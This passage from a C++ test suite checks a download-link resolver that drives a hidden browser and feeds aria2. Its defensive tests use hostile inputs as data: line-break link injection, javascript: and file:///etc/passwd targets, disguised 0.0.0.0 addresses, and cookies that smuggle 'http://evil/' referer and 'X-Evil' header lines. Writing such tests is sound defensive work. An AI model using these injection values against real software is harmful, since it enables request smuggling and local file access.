            EXPECT_EQ(tool.ReadLine(kLineComes), Url("/f/select.zip")) << tool.Errors();
            std::this_thread::sleep_for(300ms);
            EXPECT_EQ(Selection("primary"), primary);
            EXPECT_EQ(Selection("clipboard"), clipboard);
            EXPECT_EQ(Selection("primary").find("PWNED"), std::string::npos);
            tool.CloseInput();
            EXPECT_EQ(tool.ExitWithin(10s), 0);
            EXPECT_EQ(tool.Errors(), "");
            ExpectNothingLeft();
            ExpectUnchanged(before);
        }
    }
}

// A runtime folder or home that is missing or no folder at all costs the run nothing and
// makes no folder anywhere.
TEST_F(ResolveTest, AMissingOrUnwritableHomeOrRuntimeFolderCostsNothing) {
    const std::filesystem::path missing = "/nonexistent-tessvarn-" + std::to_string(getpid());
    const struct {
        const char* name;
        std::string home, runtime;
    } cases[] = {
        {"missing", (missing / "home").string(), (missing / "run").string()},
        {"not folders", "/dev/null", "/dev/null"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        const std::set<std::string> engine = EngineFolders();
        const ToolRun run = testing_support::RunTool(
            kTool, {"resolve", Url("/baidu/s/1")}, {}, false, {},
            {"PATH=" + std::string(std::getenv("PATH")), "HOME=" + c.home,
             "XDG_RUNTIME_DIR=" + c.runtime, "LANG=C.UTF-8", "DISPLAY=" + s_display,
             "TMPDIR=" + RunsTemporaryFolder().string()});
        EXPECT_EQ(run.out, Url("/f/last.zip") + "\n");
        EXPECT_EQ(run.err, "");
        EXPECT_EQ(run.status, 0);
        EXPECT_FALSE(std::filesystem::exists(missing));
        EXPECT_EQ(EngineFolders(), engine);
        ExpectNothingLeft();
    }
}

// Runs started at once beside an X server of the test's own in another network namespace
// (which shares /tmp, as a container may) each keep a display of their own, one that no other
// server holds: every line of each resolves, and a server started afterwards at the same
// number is refused it.
TEST_F(ResolveTest, RunsAtOnceBesideAnotherNamespacesXServerEachKeepTheirDisplay) {
    pid_t foreign = 0;
    const std::string foreignDisplay = StartAndReadLine(
        {"unshare", "-rn", "Xvfb", "-displayfd", "3", "-nolisten", "tcp"}, foreign);
    if (foreignDisplay.empty()) GTEST_SKIP() << "no network namespace of the test's own here";
    m_own.insert(foreign);
    std::string input, expected;
    for (int i = 0; i < 3; ++i) {
        m_server.Page("/baidu/beside/" + std::to_string(i),
                      SharePage("<a href=\"/f/" + std::to_string(i) + "\">下载</a>"));
        input += Url("/baidu/beside/" + std::to_string(i)) + "\n";
        expected += Url("/f/" + std::to_string(i)) + "\n";
    }
    for (int runs : {2, 10}) {
        SCOPED_TRACE(std::to_string(runs) + " runs");
        std::vector<std::unique_ptr<TempFile>> outs, errs;
        std::vector<pid_t> pids;
        TempFile in(input);
        const Fd inFd = OpenFile(in.Path(), O_RDONLY);
        for (int i = 0; i < runs; ++i) {
            outs.push_back(std::make_unique<TempFile>());
            errs.push_back(std::make_unique<TempFile>());
            const Fd out = OpenFile(outs.back()->Path(), O_WRONLY | O_TRUNC);
            const Fd err = OpenFile(errs.back()->Path(), O_WRONLY | O_TRUNC);
            const Fd ownIn = OpenFile(in.Path(), O_RDONLY);
            pids.push_back(StartChild(kTool, {"resolve", "--jobs", "1"},
                                      ChildSetup{.in = ownIn.Get(),
                                                 .out = out.Get(),
                                                 .err = err.Get(),
                                                 .env = Environment(false)}));
        }
        // Once a run's display is up, a server in another network namespace asks for its
        // number.
        std::vector<pid_t> latecomers;
        for (pid_t pid : pids) {
            std::string display;
            for (int i = 0; i < 500 && display.empty(); ++i) {
                const pid_t xserver = FindInTree(pid, "Xvfb");
                if (xserver && ListenerOf(DisplayOf(xserver)) == xserver)
                    display = DisplayOf(xserver);
                else
                    std::this_thread::sleep_for(10ms);
            }
            if (display.empty()) continue;
            ASSERT_TRUE(display.starts_with(":")) << display;
            EXPECT_NE(display, ":" + foreignDisplay);
            pid_t late = fork();
            if (late == 0) {
                const int devnull = open("/dev/null", O_RDWR);
                dup2(devnull, 1);
                dup2(devnull, 2);
                execlp("unshare", "unshare", "-rn", "Xvfb", display.c_str(), "-nolisten", "tcp",
                       nullptr);
                _exit(127);
            }
            latecomers.push_back(late);
        }
        for (std::size_t i = 0; i < pids.size(); ++i) {
            SCOPED_TRACE("run " + std::to_string(i));
            EXPECT_EQ(WaitForChild(pids[i]), 0) << errs[i]->Read();
            EXPECT_EQ(outs[i]->Read(), expected);
            EXPECT_EQ(errs[i]->Read(), "");
        }
        // Each latecomer was refused its number (a server held it) and has ended.
        for (pid_t late : latecomers) {
            int status = 0;
            pid_t ended = 0;
            for (int i = 0; i < 500 && !(ended = waitpid(late, &status, WNOHANG)); ++i)
                std::this_thread::sleep_for(10ms);
            EXPECT_EQ(ended, late) << "a latecomer got a display";
            if (!ended) {
                kill(late, SIGKILL);
                waitpid(late, nullptr, 0);
            }
        }
        ExpectNothingLeft();
    }
    EndProcess(foreign);
}

// The display going away mid-run (its server ended, or its socket taken by a server in another
// network namespace that shares /tmp) ends the run at once with a message naming it, every line
// read so far written: those already resolved with their addresses, the others empty and named.
TEST_F(ResolveTest, TheDisplayGoingAwayEndsTheRunWithEveryLineWritten) {
    m_server.Page("/baidu/after", SharePage("<a href=\"/f/after\">下载</a>"));
    const struct {
        const char* name;
        bool taken;
    } cases[] = {{"its server ended", false}, {"its socket taken", true}};
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        Piped tool({"--jobs", "2"}, Environment(false));
        tool.Write(Url("/baidu/s/1") + "\n" + Url("/baidu/late") + "\n" + Url("/baidu/after") +
                   "\n");
        EXPECT_EQ(tool.ReadLine(kLineComes), Url("/f/last.zip"));
        // The third line resolves while the second loads, and waits for it.
        for (int i = 0; i < 500 && m_server.Hits("/baidu/after") < 1; ++i)
            std::this_thread::sleep_for(20ms);
        std::this_thread::sleep_for(500ms);
        const pid_t xserver = FindInTree(tool.Pid(), "Xvfb");
        ASSERT_NE(xserver, 0);
        const std::string display = DisplayOf(xserver);
        pid_t thief = 0;
        if (c.taken) {
            // Without a lock, as a server in another PID namespace that deems ours stale.
            const std::string got = StartAndReadLine({"unshare", "-rn", "Xvfb", display, "-nolock",
                                                      "-displayfd", "3", "-nolisten", "tcp"},
                                                     thief);
            if (got.empty()) GTEST_SKIP() << "no network namespace of the test's own here";
            m_own.insert(thief);
        } else {
            kill(xserver, SIGKILL);
        }
        EXPECT_EQ(tool.ExitWithin(5s), 1) << tool.Errors();
        EXPECT_EQ(tool.ReadLine(1s), "");
        EXPECT_EQ(tool.ReadLine(1s), Url("/f/after"));
        EXPECT_EQ(tool.Errors(), "tessvarn-links: line 2: the page did not load: the display " +
                                     display +
                                     " went away\ntessvarn-links: the hidden browser's "
                                     "display " +
                                     display + " went away; the run ends\n");
        ExpectNothingLeft();
        EndProcess(thief);
    }
}

// Installed without the engine (the `links` component), resolve says what is missing; its
// options are checked before anything starts.
TEST_F(ResolveTest, SaysWhatIsMissingAndRefusesBadOptions) {
    const std::filesystem::path alone = s_home / "links-only" / "bin";
    std::filesystem::create_directories(alone);
    std::filesystem::copy_file(kTool, alone / "tessvarn-links",
                               std::filesystem::copy_options::overwrite_existing);
    const ToolRun missing = testing_support::RunTool(
        alone / "tessvarn-links", {"resolve", Url("/baidu/s/1")}, {}, false, {}, Environment());
    EXPECT_EQ(missing.status, 1);
    EXPECT_NE(missing.err.find("resolve needs Tessvarn's browser engine, which is missing here"),
              std::string::npos)
        << missing.err;
    EXPECT_NE(missing.err.find("without --component links"), std::string::npos);

    struct Refused {
        std::vector<std::string> args;
        const char* message;
    };
    const Refused refused[] = {
        {{"--jobs", "0"}, "--jobs takes a whole number from 1 to 64, not '0'"},
        {{"--jobs=65"}, "--jobs takes a whole number from 1 to 64, not '65'"},
        {{"--jobs", "x"}, "--jobs takes a whole number from 1 to 64, not 'x'"},
        {{"--timeout", "-1"}, "--timeout takes seconds above 0, up to 86400, not '-1'"},
        {{"--timeout"}, "option '--timeout' needs a value"},
        {{"--json=yes"}, "--json takes no value"},
        {{"--form", "qqdl"}, "unknown option '--form' for resolve"},
        {{"--aria2=yes"}, "--aria2 takes no value"},
        {{"--aria2", "--json"}, "--json, --aria2 and --aria2-rpc go one at a time"},
        {{"--aria2-rpc", "--aria2"}, "--json, --aria2 and --aria2-rpc go one at a time"},
        {{"--aria2-secret-file", "/dev/null"}, "--aria2-secret-file goes with --aria2-rpc"},
        {{"--aria2-rpc=ftp://127.0.0.1:6800/jsonrpc"},
         "aria2's address must be an http or https address, not ftp:"},
        {{"--aria2-rpc=http:///jsonrpc"}, "aria2's address names no host"},
    };
    for (const Refused& c : refused) {
        SCOPED_TRACE(c.args.front());
        const ToolRun run = Run(c.args);
        EXPECT_EQ(run.status, 2);
        EXPECT_EQ(run.out, "");
        EXPECT_NE(run.err.find(c.message), std::string::npos) << run.err;
        EXPECT_NE(run.err.find("Try 'tessvarn-links --help'"), std::string::npos) << run.err;
    }
}

// Every line of a list gets exactly one line of output, in its place, whatever the page does:
// its download address, or an empty line with a message naming what happened (a page's link
// that leads to no download address, each way a share page fails to load, a line that is no
// address); a blank or comment line an empty line and no message. Each row is followed by a
// good page, which the row must leave unharmed, with one job (the same view) and with three.
TEST_F(ResolveTest, EachLineTellsWhatHappenedToItOnALineOfItsOwn) {
    m_server.Page("/baidu/inject",
                  SharePage("<a href=\"http://a b/\n" + Url("/INJECTED") + "\">下载</a>"));
    m_server.Page("/kuai/inject",
                  SharePage("<a href=\"http://a b/dl\n" + Url("/INJECTED") + "\">get</a>"));
    m_server.Page("/baidu/js", SharePage("<a href=\"javascript:alert(1)\">下载</a>"));
    m_server.Page("/baidu/data", SharePage("<a href=\"data:text/plain,x\">下载</a>"));
    m_server.Page("/kuai/file", SharePage("<a href=\"file:///etc/passwd#dl\">get</a>"));
    m_server.Answer("/baidu/404", 404, SharePage("<a href=\"/f/404.zip\">下载</a>"));
    m_server.Answer("/baidu/500", 500, SharePage("<a href=\"/f/500.zip\">下载</a>"));
    m_server.Answer("/baidu/to-file", 302, "", "file:///etc/passwd");
    m_server.Answer("/baidu/to-data", 302, "", "data:text/html,<a href=/f/x>下载</a>");
    std::string gone;
    {
        tessvarn_test::TestServer server;
        gone = server.Url("/kuai/gone");
    }
    const std::string port = Url("").substr(std::string("http://127.0.0.1:").size());
    const std::string withNul = Url("/p115") + std::string(1, '\0') + "http://115.com";
    const std::string notLoaded = "the page did not load: ";
    const std::string notAnAddress = ", not a download address";
    const struct Row {
        const char* name;
        std::string line;
        std::string message;  // after "tessvarn-links: line N: "; "" for none
        std::string status;   // under --json
        std::string error;    // under --json; "" for none
    } rows[] = {
        {"a link with a line break", Url("/baidu/inject"),
         "the link 下载 on the page leads to no address that the browser could read" + notAnAddress,
         "no-address", ""},
        {"a link with a line break, kuai", Url("/kuai/inject"),
         "the link whose target contains dl on the page leads to no address that the browser "
         "could read" +
             notAnAddress,
         "no-address", ""},
        {"javascript:", Url("/baidu/js"),
         "the link 下载 on the page leads to javascript:..." + notAnAddress, "no-address", ""},
        {"data:", Url("/baidu/data"), "the link 下载 on the page leads to data:..." + notAnAddress,
         "no-address", ""},
        {"file:", Url("/kuai/file"),
         "the link whose target contains dl on the page leads to file:..." + notAnAddress,
         "no-address", ""},
        {"refused connection", gone,
         notLoaded + "Could not connect to 127.0.0.1: Connection refused", "load-failed",
         "Could not connect to 127.0.0.1: Connection refused"},
        {"port 9", "http://127.0.0.1:9/kuai/x",
         notLoaded + "the engine does not load pages from port 9, which belongs to another kind of "
                     "service",
         "load-failed",
         "the engine does not load pages from port 9, which belongs to another kind of service"},
        {"port 1", "http://127.0.0.1:1/baidu",
         notLoaded + "the engine does not load pages from port 1, which belongs to another kind of "
                     "service",
         "load-failed",
         "the engine does not load pages from port 1, which belongs to another kind of service"},
        {"port 6000", "http://127.0.0.1:6000/baidu",
         notLoaded +
             "the engine does not load pages from port 6000, which belongs to another kind of "
             "service",
         "load-failed",
         "the engine does not load pages from port 6000, which belongs to another kind of "
         "service"},
        {"0.0.0.0", "http://0.0.0.0:" + port + "/baidu/s/1",
         notLoaded + "the engine does not load pages from the address 0.0.0.0", "load-failed",
         "the engine does not load pages from the address 0.0.0.0"},
        {"HTTP 404", Url("/baidu/404"), notLoaded + "the server answered HTTP 404 Not Found",
         "load-failed", "the server answered HTTP 404 Not Found"},
        {"HTTP 500", Url("/baidu/500"),
         notLoaded + "the server answered HTTP 500 Internal Server Error", "load-failed",
         "the server answered HTTP 500 Internal Server Error"},
        {"redirect to file:", Url("/baidu/to-file"),
         notLoaded + "the page redirects to a file: address, which the engine does not follow",
         "load-failed", "the page redirects to a file: address, which the engine does not follow"},
        {"redirect to data:", Url("/baidu/to-data"),
         notLoaded + "the page redirects to a data: address, which the engine does not follow",
         "load-failed", "the page redirects to a data: address, which the engine does not follow"},
        {"NUL", withNul,
         "holds a control character (at byte " + std::to_string(Url("/p115").size() + 1) +
             "): not an address",
         "load-failed",
         "holds a control character (at byte " + std::to_string(Url("/p115").size() + 1) +
             "): not an address"},
        {"blank", "", "", "skipped", ""},
        {"white space", " \t ", "", "skipped", ""},
        {"comment", "# shares of the week", "", "skipped", ""},
        {"no rule", Url("/plain/s"), "no share-site rule for this address", "no-rule", ""},
        {"good", Url("/good/s"), "", "resolved", ""},
    };
    const std::string good = Url("/baidu/s/1");
    std::string input;
    for (const Row& row : rows) input += row.line + "\n" + good + "\n";
    const std::size_t lineCount = 2 * std::size(rows);

    // Engines differ in how they refuse a redirect to a file: address: some end the page's
    // process before the program can be asked where the page may go, and the program can
    // tell only that the process ended with the load (once more on a fresh process, as after
    // a crash); some refuse it without saying where it led. Each is the same row.
    const auto sameRefusal = [](std::string text) {
        const std::string refused =
            "the page redirects to a file: address, which the engine does not follow";
        for (const std::string told :
             {"the page process ended while the page loaded, and again on a fresh one (as the "
              "engine ends it when a page redirects to a file: address, which it does not "
              "follow, or when it crashes)",
              "the page redirects to an address of another kind, which the engine does not "
              "follow"})
            for (std::size_t at; (at = text.find(told)) != std::string::npos;)
                text.replace(at, told.size(), refused);
        return text;
    };
    for (const char* jobs : {"1", "3"}) {
        SCOPED_TRACE(std::string("--jobs ") + jobs);
        const int redirectsBefore = m_server.Hits("/baidu/to-file");
        ToolRun plain = Run({"--jobs", jobs}, input);
        ToolRun json = Run({"--json", "--jobs", jobs}, input);
        plain.err = sameRefusal(plain.err);
        json.err = sameRefusal(json.err);
        json.out = sameRefusal(json.out);
        EXPECT_EQ(plain.status, 1);
        EXPECT_EQ(json.status, 1);
        // The page that redirects to a file: is asked for once a run, or twice where its
        // process ends with it, not again and again.
        const int redirects = m_server.Hits("/baidu/to-file") - redirectsBefore;
        EXPECT_GE(redirects, 2);
        EXPECT_LE(redirects, 4);
        std::vector<std::string> out, objects;
        std::istringstream plainLines(plain.out), jsonLines(json.out);
        for (std::string line; std::getline(plainLines, line);) out.push_back(line);
        for (std::string line; std::getline(jsonLines, line);) objects.push_back(line);
        ASSERT_EQ(out.size(), lineCount) << plain.out;
        ASSERT_EQ(objects.size(), lineCount) << json.out;
        EXPECT_EQ(plain.out.back(), '\n');
        std::string err;
        for (std::size_t i = 0; i < std::size(rows); ++i) {
            const Row& row = rows[i];
            SCOPED_TRACE(row.name);
            const std::size_t number = 2 * i + 1;
            const bool resolved = row.status == "resolved";
            EXPECT_EQ(out[2 * i], resolved ? Url("/f/good.zip") : "");
            EXPECT_EQ(out[2 * i + 1], Url("/f/last.zip")) << "the page after it";
            if (!row.message.empty())
                err += "tessvarn-links: line " + std::to_string(number) + ": " + row.message + "\n";
            nlohmann::json object = nlohmann::json::parse(objects[2 * i]);
            // A resolved line also has the session that read its page.
            for (const char* field : {"referer", "user_agent", "cookie"}) {
                EXPECT_EQ(object.contains(field), resolved) << field;
                object.erase(field);
            }
            nlohmann::json expected = {
                {"page", row.line.find_first_not_of(" \t") == std::string::npos ? "" : row.line},
                {"status", row.status}};
            if (resolved) expected["address"] = Url("/f/good.zip");
            if (!row.error.empty()) expected["error"] = row.error;
            EXPECT_EQ(object, expected);
            EXPECT_EQ(nlohmann::json::parse(objects[2 * i + 1])["status"], "resolved");
        }
        EXPECT_EQ(plain.err, err);
        EXPECT_EQ(json.err, err);
        EXPECT_EQ(m_server.Hits("/INJECTED"), 0);
    }
    ExpectNothingLeft();
}

// 0.0.0.0 and the ports kept for other services are refused in every spelling that the engine
// reads as them (its URL parser's IPv4 numbers, a trailing dot, the IPv6 addresses that hold
// 0.0.0.0, a port's leading zeros), as the page asked for and where a page redirects to: each
// such line fails as refused, not as a page read without its link, and none of it reaches the
// test's server, which 0.0.0.0 and its IPv6 forms lead to. What a page that loads asks of them
// (a frame, an image, a script's fetch or socket) is refused the same way, and the page is read.
TEST_F(ResolveTest, EverySpellingOfARefusedDestinationFailsAndAsksNothing) {
    const std::string port = Url("").substr(std::string("http://127.0.0.1:").size());
    const std::string share = SharePage("<a href=\"/f/refused.zip\">下载</a>");
    m_server.Answer("/baidu/to-mapped", 302, "",
                    "http://[::ffff:0.0.0.0]:" + port + "/baidu/redirected");
    // A page that loads and asks for them: a frame, images, a script's fetch and socket.
    const std::string mappedAt = "[::ffff:0:0]:" + port, fullAt = "[::ffff:0.0.0.0]:" + port;
    std::string asking = "<iframe src=\"http://" + mappedAt + "/baidu/frame\"></iframe>";
    asking += "<img src=\"http://" + fullAt + "/baidu/image\">";
    asking += "<img src=\"http://someone@" + mappedAt + "/baidu/named\">";
    asking += "<script>fetch('http://" + fullAt +
              "/baidu/fetched', {method: 'POST', mode: 'no-cors', body: 'x'});";
    asking += "new WebSocket('ws://" + mappedAt + "/baidu/socket');</script>";
    m_server.Page("/baidu/asking", SharePage(asking + "<a href=\"/f/asking.zip\">下载</a>"));
    const std::string address = "the engine does not load pages from the address ";
    const std::string mapped = address + "[::ffff:0:0], which stands for 0.0.0.0";
    const struct Row {
        const char* name;
        std::string line;
        std::string error;  // "" for a page that resolves
    } rows[] = {
        {"IPv4-mapped", "http://[::ffff:0.0.0.0]:" + port + "/baidu/mapped", mapped},
        {"IPv4-mapped, in full", "http://[0:0:0:0:0:ffff:0.0.0.0]:" + port + "/baidu/full", mapped},
        {"IPv4-mapped, in hexadecimal", "http://[::ffff:0:0]:" + port + "/baidu/hex", mapped},
        {"IPv4-compatible", "http://[::0.0.0.0]:" + port + "/baidu/compatible",
         address + "[::], which stands for 0.0.0.0"},
        {"a number in hexadecimal", "http://0x0:" + port + "/baidu/number", address + "0.0.0.0"},
        {"a trailing dot", "http://0.0.0.0.:" + port + "/baidu/dot", address + "0.0.0.0"},
        {"a port's leading zero", "http://127.0.0.1:06000/baidu/port",
         "the engine does not load pages from port 6000, which belongs to another kind of "
         "service"},
        {"a redirect to an IPv4-mapped address", Url("/baidu/to-mapped"), mapped},
        {"a page asking for an IPv4-mapped address", Url("/baidu/asking"), ""},
    };
    std::string input, err;
    for (std::size_t i = 0; i < std::size(rows); ++i) {
        input += rows[i].line + "\n";
        if (!rows[i].error.empty())
            err += "tessvarn-links: line " + std::to_string(i + 1) +
                   ": the page did not load: " + rows[i].error + "\n";
    }
    for (const char* path :
         {"/baidu/mapped", "/baidu/full", "/baidu/hex", "/baidu/compatible", "/baidu/number",
          "/baidu/dot", "/baidu/redirected", "/baidu/frame", "/baidu/image", "/baidu/named"})
        m_server.Page(path, share);
    const auto start = std::chrono::steady_clock::now();
    const ToolRun run = Run({"--json"}, input);
    EXPECT_EQ(run.status, 1);
    EXPECT_EQ(run.err, err);
    std::vector<std::string> objects;
    std::istringstream lines(run.out);
    for (std::string line; std::getline(lines, line);) objects.push_back(line);
    ASSERT_EQ(objects.size(), std::size(rows)) << run.out;
    for (std::size_t i = 0; i < std::size(rows); ++i) {
        const Row& row = rows[i];
        SCOPED_TRACE(row.name);
        const nlohmann::json object = nlohmann::json::parse(objects[i]);
        EXPECT_EQ(object["page"], row.line);
        if (row.error.empty()) {
            EXPECT_EQ(object["status"], "resolved") << object;
            EXPECT_EQ(object.value("address", ""), Url("/f/asking.zip")) << object;
        } else {
            EXPECT_EQ(object["status"], "load-failed") << object;
            EXPECT_EQ(object.value("error", ""), row.error) << object;
        }
    }
    std::vector<std::string> asked;
    for (const auto& request : m_server.RequestsSince(start)) asked.push_back(request.target);
    std::sort(asked.begin(), asked.end());
    EXPECT_EQ(asked, (std::vector<std::string>{"/baidu/asking", "/baidu/to-mapped"}));
    ExpectNothingLeft();
}

// The README's own pairing of each page with its address: paste lines up every input line with
// its output line, blank lines and comments included.
TEST_F(ResolveTest, PastePairsEveryLineWithItsOwnResult) {
    const std::vector<std::pair<std::string, std::string>> pairs = {
        {"# my shares", ""},
        {Url("/baidu/s/1"), Url("/f/last.zip")},
        {"", ""},
        {Url("/plain/s"), ""},
        {"", ""},
        {Url("/good/s"), Url("/f/good.zip")},
        {"not a page", ""},
        {Url("/kuai/s"), "http://dl.example/kuai.zip"},
    };
    std::string list, expected;
    for (const auto& [page, address] : pairs) {
        list += page + "\n";
        expected += page + "\t" + address + "\n";
    }
    const TempFile shares(list);
    const ToolRun run = testing_support::RunTool(
        "/bin/bash", {"-c", "paste \"$1\" <(\"$0\" resolve < \"$1\")", kTool, shares.Path()}, {},
        false, {}, Environment());
    EXPECT_EQ(run.out, expected);
    EXPECT_EQ(run.status, 0);
    ExpectNothingLeft();
}

// A standard stream closed when the program starts is held by /dev/null, so no file or socket
// of the run (the display's connection among them) takes its place: the run says which is
// closed and loads no page. An argument is held to the length of a line.
TEST_F(ResolveTest, ClosedStreamsAndOverlongArgumentsLoadNoPage) {
    const std::string page = Url("/baidu/s/1");
    const struct {
        const char* name;
        std::string script;
        int status;
        std::string err;
    } cases[] = {
        {"standard output closed", "\"$0\" resolve \"$1\" \"$1\" >&-", 1,
         "tessvarn-links: standard output is closed\n"},
        {"standard input closed", "\"$0\" resolve <&-", 1,
         "tessvarn-links: standard input is closed\n"},
        {"an argument of 130 KB", "\"$0\" resolve \"$1?$(printf %0130000d 0)\"", 1,
         "tessvarn-links: argument 1: longer than 64 KiB: not an address\n"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        const ToolRun run = testing_support::RunTool("/bin/bash", {"-c", c.script, kTool, page}, {},
                                                     false, {}, Environment());
        EXPECT_EQ(run.status, c.status);
        EXPECT_EQ(run.err, c.err);
        EXPECT_EQ(m_server.Hits("/baidu/s/1"), 0);
    }
    // With its input closed, a run of arguments needs none.
    const ToolRun args =
        testing_support::RunTool("/bin/bash", {"-c", "\"$0\" resolve \"$1\" <&-", kTool, page}, {},
                                 false, {}, Environment());
    EXPECT_EQ(args.out, Url("/f/last.zip") + "\n");
    EXPECT_EQ(args.status, 0);
    ExpectNothingLeft();
}

// A share site whose direct link is served only to the session that read its page: the page
// (reached through a redirect) sets a cookie in its answer and another from its script, and
// the file is served only with both and the page's address as the referer; anything else gets
// 403, counted. What the page's request sent as its user agent is kept.
class SessionSite {
  public:
    explicit SessionSite(tessvarn_test::TestServer& server) : m_server(server) {
        for (int i = 0; i < 4096; ++i) m_file += static_cast<char>((i * 7 + i / 256) % 256);
        server.Answer("/baidu/session/start", 302, "", server.Url("/baidu/session/page"));
        server.Handle("/baidu/session/page",
                      [this](const httplib::Request& req, httplib::Response& res) {
                          {
                              std::lock_guard lock(m_mutex);
                              m_pageAgent = req.get_header_value("User-Agent");
                          }
                          res.set_header("Set-Cookie", "sid=s3cr3t; Path=/; HttpOnly");
                          res.set_content(R"(<!doctype html><meta charset=utf-8><script>
document.cookie = "js=fromscript; path=/";
</script><a href="/f/session/file.bin">下载</a>)",
                                          "text/html; charset=utf-8");
                      });
        server.Handle(
            "/f/session/file.bin", [this](const httplib::Request& req, httplib::Response& res) {
                const std::string cookie = req.get_header_value("Cookie");
                if (req.get_header_value("Referer") != m_server.Url("/baidu/session/page") ||
                    cookie.find("sid=s3cr3t") == std::string::npos ||
                    cookie.find("js=fromscript") == std::string::npos) {
                    ++m_refused;
                    res.status = 403;
                    return;
                }
                res.set_content(m_file, "application/octet-stream");
            });
    }

    std::string Page() const { return m_server.Url("/baidu/session/start"); }
    std::string File() const { return m_server.Url("/f/session/file.bin"); }
    const std::string& Bytes() const { return m_file; }
    int Refused() const { return m_refused; }
    std::string PageAgent() {
        std::lock_guard lock(m_mutex);
        return m_pageAgent;
    }

  private:
    tessvarn_test::TestServer& m_server;
    std::string m_file;
    std::atomic<int> m_refused{0};
    std::mutex m_mutex;
    std::string m_pageAgent;
};

std::vector<std::string> LinesOf(const std::string& text) {
    std::vector<std::string> lines;
    std::istringstream in(text);
    for (std::string line; std::getline(in, line);) lines.push_back(line);
    return lines;
}

// --aria2 writes aria2's input file: each download address with the referer, user agent and
// cookies of the session that read its page, a comment line for each input line that gives
// no download. aria2c downloads from it what the site serves only to that session, byte for
// byte; from the plain output it is refused. --json gives the same session. A page's cookies
// that try to break a line add none.
TEST_F(ResolveTest, Aria2InputFileCarriesTheSessionADirectLinkNeeds) {
    ASSERT_EQ(access(kAria2.c_str(), X_OK), 0) << "aria2c is missing: install aria2";
    SessionSite site(m_server);
    m_server.Page("/baidu/session/hostile", R"(<!doctype html><meta charset=utf-8><script>
document.cookie = "a=1\nreferer=http://evil/; path=/";
document.cookie = "b=1\r\n header=X-Evil: 1; path=/";
document.cookie = "c=x\u0085y; path=/";
</script><a href="/f/session/other">下载</a>)");
    const std::string input = site.Page() + "\n\n# my list\n" + Url("/plain/s") + "\n" +
                              Url("/baidu/session/hostile") + "\n";
    const ToolRun run = Run({"--aria2", "--jobs", "2"}, input);
    EXPECT_EQ(run.status, 1) << "line 4 has no download";
    const std::vector<std::string> lines = LinesOf(run.out);
    ASSERT_GE(lines.size(), 8u) << run.out;
    EXPECT_EQ(lines[0], site.File());
    EXPECT_EQ(lines[1], " referer=" + Url("/baidu/session/page")) << "not the page read";
    EXPECT_EQ(lines[2], " user-agent=" + site.PageAgent()) << "not what the page was sent";
    EXPECT_FALSE(site.PageAgent().empty());
    ASSERT_TRUE(lines[3].starts_with(" header=Cookie: ")) << lines[3];
    EXPECT_NE(lines[3].find("sid=s3cr3t"), std::string::npos) << lines[3];
    EXPECT_NE(lines[3].find("js=fromscript"), std::string::npos) << lines[3];
    EXPECT_EQ(lines[4], "#");
    EXPECT_EQ(lines[5], "#");
    EXPECT_EQ(lines[6], "# line 4: no share-site rule for this address");
    EXPECT_EQ(lines[7], Url("/f/session/other"));
    // Whatever the engine kept of the hostile cookies, it went on one line or none.
    for (std::size_t i = 8; i < lines.size(); ++i) {
        SCOPED_TRACE(lines[i]);
        EXPECT_TRUE(lines[i].starts_with(" referer=" + Url("/baidu/session/hostile")) ||
                    lines[i].starts_with(" user-agent=Mozilla/") ||
                    lines[i].starts_with(" header=Cookie: "));
    }
    EXPECT_LE(lines.size(), 11u) << run.out;
    EXPECT_EQ(run.err.find("s3cr3t"), std::string::npos) << "a cookie in a message: " << run.err;

    // aria2c fetches the file from that input file, with what it says.
    const Folder withSession("input-file");
    const ToolRun fetched = testing_support::RunTool(
        kAria2,
        [&] {
            std::vector<std::string> args = Aria2Options(withSession.Path());
            args.push_back("--input-file=-");
            return args;
        }(),
        lines[0] + "\n" + lines[1] + "\n" + lines[2] + "\n" + lines[3] + "\n");
    EXPECT_EQ(fetched.status, 0) << fetched.out << fetched.err;
    EXPECT_EQ(FinishedDownloads(withSession.Path(), 1),
              (std::map<std::string, std::string>{{"file.bin", site.Bytes()}}));
    EXPECT_EQ(site.Refused(), 0);

    // Without the session, the site refuses it.
    const ToolRun plain = Run({site.Page()});
    ASSERT_EQ(plain.out, site.File() + "\n");
    const Folder without("plain");
    const ToolRun refused = testing_support::RunTool(
        kAria2,
        [&] {
            std::vector<std::string> args = Aria2Options(without.Path());
            args.push_back("--input-file=-");
            return args;
        }(),
        plain.out);
    EXPECT_NE(refused.status, 0);
    EXPECT_GE(site.Refused(), 1) << "the server never saw the download";
    EXPECT_FALSE(std::filesystem::exists(without.Path() / "file.bin"));

    // --json gives the same session, for resolved lines only.
    const ToolRun json = Run({"--json"}, site.Page() + "\n" + Url("/plain/s") + "\n");
    const std::vector<std::string> objects = LinesOf(json.out);
    ASSERT_EQ(objects.size(), 2u) << json.out;
    const nlohmann::json resolved = nlohmann::json::parse(objects[0]);
    EXPECT_EQ(resolved["address"], site.File());
    EXPECT_EQ(resolved["referer"], Url("/baidu/session/page"));
    EXPECT_EQ(resolved["user_agent"], site.PageAgent());
    EXPECT_NE(resolved.value("cookie", "").find("sid=s3cr3t"), std::string::npos) << resolved;
    const nlohmann::json noRule = nlohmann::json::parse(objects[1]);
    for (const char* field : {"referer", "user_agent", "cookie"})
        EXPECT_FALSE(noRule.contains(field)) << field;
    ExpectNothingLeft();
}

// --aria2-rpc hands each download to a running aria2 with the session it needs, the secret
// from the environment or a file: a GID line for each, in input order, an empty line for a
// line without a download, and aria2 fetches the files byte for byte. A wrong secret, nothing
// listening and an address of another kind are said plainly, status 1 (2 for the address),
// with no page read.
TEST_F(ResolveTest, Aria2RpcHandsEachDownloadToARunningAria2) {
    ASSERT_EQ(access(kAria2.c_str(), X_OK), 0) << "aria2c is missing: install aria2";
    SessionSite site(m_server);
    const Folder folder("rpc");
    const Aria2Daemon aria2(folder.Path(), "t0ps3cret");
    m_own.insert(aria2.Pid());
    const TempFile secretFile("t0ps3cret\n");
    std::vector<std::string> withSecret = Environment();
    withSecret.push_back("ARIA2_RPC_SECRET=t0ps3cret");

    // From the environment: two downloads of the file and an input line between them.
    const ToolRun run = testing_support::RunTool(
        kTool, {"resolve", "--aria2-rpc=" + aria2.Endpoint(), "--jobs", "2"},
        site.Page() + "\n" + Url("/plain/s") + "\n" + site.Page() + "\n", false, {}, withSecret);
    EXPECT_EQ(run.status, 1) << run.err;
    std::vector<std::string> lines = LinesOf(run.out);
    ASSERT_EQ(lines.size(), 3u) << run.out;
